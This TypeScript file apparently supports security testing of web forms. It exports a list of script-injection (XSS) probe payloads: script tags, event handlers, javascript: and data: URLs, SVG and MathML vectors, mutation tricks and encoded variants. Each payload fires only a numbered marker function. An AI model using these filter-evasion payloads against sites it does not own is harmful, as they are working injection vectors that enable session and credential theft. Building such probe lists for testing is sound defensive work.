// Script-injection probes: the well-known filter-evasion forms. Each one, if it
// ever runs, calls window.__xss(n) (or a dialog, or the console) with its own
// probe number, so a hit names the payload and the field it came through.

type Payload = (n: number) => string;

/**
 * Encodes the UTF-8 bytes with Node's Buffer; the browser's atob reverses it, since the probes are
 * plain ASCII. b64('__xss(7)') gives X194c3MoNyk=, which holds no quote, space or angle bracket,
 * so it can sit inside atob('…') within a double-quoted attribute, or in a data: address, without
 * ending either early.
 */
const b64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');
/**
 * call(7) gives __xss(7). Keep it free of spaces, quotes and angle brackets: several payloads put
 * it in an unquoted attribute, as in onerror=__xss(7), where a space or > would cut the handler
 * short. The bare name resolves on the window that runs it, so payloads that run in a document of
 * their own write parent. in front.
 */
const call = (n: number) => `__xss(${n})`;
/** Every character as a decimal character reference. */
const entities = (text: string) => [...text].map((c) => `&#${c.charCodeAt(0)};`).join('');

/**
 * Entries are functions, so the caller picks the number at the moment it fills a field, and one
 * payload can go into several fields under different numbers. A new entry must carry n in whatever
 * it triggers: alert(7) shows 7, the console form logs XSS-7. Some forms depend on where they
 * land: x" onerror="__xss(7) leaves its last quote open because the attribute it breaks out of
 * supplies it, and a bare javascript: address matters where a link is expected. Others need a
 * gesture, such as the "tap" links and the div that covers the screen to catch a mouse move.
 */
export const PAYLOADS: readonly Payload[] = [
  // script elements
  (n) => `<script>${call(n)}</script>`,
  (n) => `<SCRIPT>${call(n)}</SCRIPT>`,
  (n) => `<script src="data:text/javascript,${call(n)}"></script>`,
  (n) => `<scr<script>ipt>${call(n)}</scr</script>ipt>`,
  (n) => `"><script>${call(n)}</script>`,
  (n) => `</textarea></title><script>${call(n)}</script>`,
  (n) => `<img """><script>${call(n)}</script>">`,
  // event attributes
  (n) => `<img src=x onerror=${call(n)}>`,
  (n) => `<IMG SRC="x" ONERROR="${call(n)}">`,
  (n) => `<img src=x onerror="eval(atob('${b64(call(n))}'))">`,
  (n) => `<svg onload=${call(n)}>`,
  (n) => `<body onload=${call(n)}>`,
  (n) => `<input autofocus onfocus=${call(n)}>`,
  (n) => `<details open ontoggle=${call(n)}>x</details>`,
  (n) => `<video><source onerror="${call(n)}"></video>`,
  (n) => `<audio src=x onerror=${call(n)}>`,
  (n) => `<marquee onstart=${call(n)}>x</marquee>`,
  (n) => `<div onmouseover="${call(n)}" style="position:fixed;inset:0">x</div>`,
  (n) => `<img src=x onerror=alert(${n})>`,
  (n) => `<img src=x onerror=confirm(${n})>`,
  (n) => `<img src=x onerror=prompt(${n})>`,
  (n) => `<img src=x onerror="console.log('XSS-${n}')">`,
  (n) => `'><img src=x onerror=${call(n)}>`,
  (n) => `x" onerror="${call(n)}`,
  // javascript: and data: addresses
  (n) => `javascript:${call(n)}`,
  (n) => ` JaVaScRiPt:${call(n)}`,
  (n) => `<a href="javascript:${call(n)}">tap</a>`,
  (n) => `<a href="jav&#x09;ascript:${call(n)}">tap</a>`,
  (n) => `<a href="${entities('javascript:')}${call(n)}">tap</a>`,
  (n) => `<a href="javascript&colon;${call(n)}">tap</a>`,
  (n) => `<a href="data:text/html;base64,${b64(`<script>parent.${call(n)}</script>`)}">tap</a>`,
  (n) => `data:text/html,<script>parent.${call(n)}</script>`,
  (n) => `<iframe src="javascript:parent.${call(n)}"></iframe>`,
  (n) => `<iframe srcdoc="<script>parent.${call(n)}</script>"></iframe>`,
  (n) => `<object data="javascript:${call(n)}"></object>`,
  (n) =>
    `<embed src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="parent.${call(n)}"/>`)}">`,
  (n) => `<form action="javascript:${call(n)}"><button>go</button></form>`,
  (n) => `<button formaction="javascript:${call(n)}">go</button>`,
  (n) => `<meta http-equiv="refresh" content="0;url=javascript:${call(n)}">`,
  (n) => `<link rel="stylesheet" href="javascript:${call(n)}">`,
  (n) => `<div style="background:url(javascript:${call(n)})">x</div>`,
  // SVG and MathML
  (n) => `<svg><script>${call(n)}</script></svg>`,
  (n) => `<svg><animate onbegin=${call(n)} attributeName=x dur=1s></svg>`,
  (n) => `<svg><a xlink:href="javascript:${call(n)}"><text x="20" y="20">tap</text></a></svg>`,
  (n) => `<svg><set attributeName="href" to="javascript:${call(n)}"/></svg>`,
  (n) => `<math href="javascript:${call(n)}">tap</math>`,
  (n) => `<math><maction actiontype="statusline" xlink:href="javascript:${call(n)}">tap</maction></math>`,
  // broken markup and mutation tricks
  (n) => `<<img src=x onerror=${call(n)}//<`,
  (n) => `<img/src=x/onerror=${call(n)}>`,
  (n) => `<noscript><p title="</noscript><img src=x onerror=${call(n)}>">`,
  (n) => `<svg></p><style><a id="</style><img src=1 onerror=${call(n)}>">`,
  (n) => `<math><mtext><table><mglyph><style><img src=x onerror=${call(n)}>`,
  (n) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${call(n)}>`,
  (n) => `<template><img src=x onerror=${call(n)}></template><!--<img src=x onerror=${call(n)}>-->`,
  // encoded forms, in case something decodes them once more
  (n) => `&lt;img src=x onerror=${call(n)}&gt;`,
  (n) => `%3Cimg%20src%3Dx%20onerror%3D${encodeURIComponent(call(n))}%3E`,
  (n) => `&amp;lt;script&amp;gt;${call(n)}&amp;lt;/script&amp;gt;`,
];
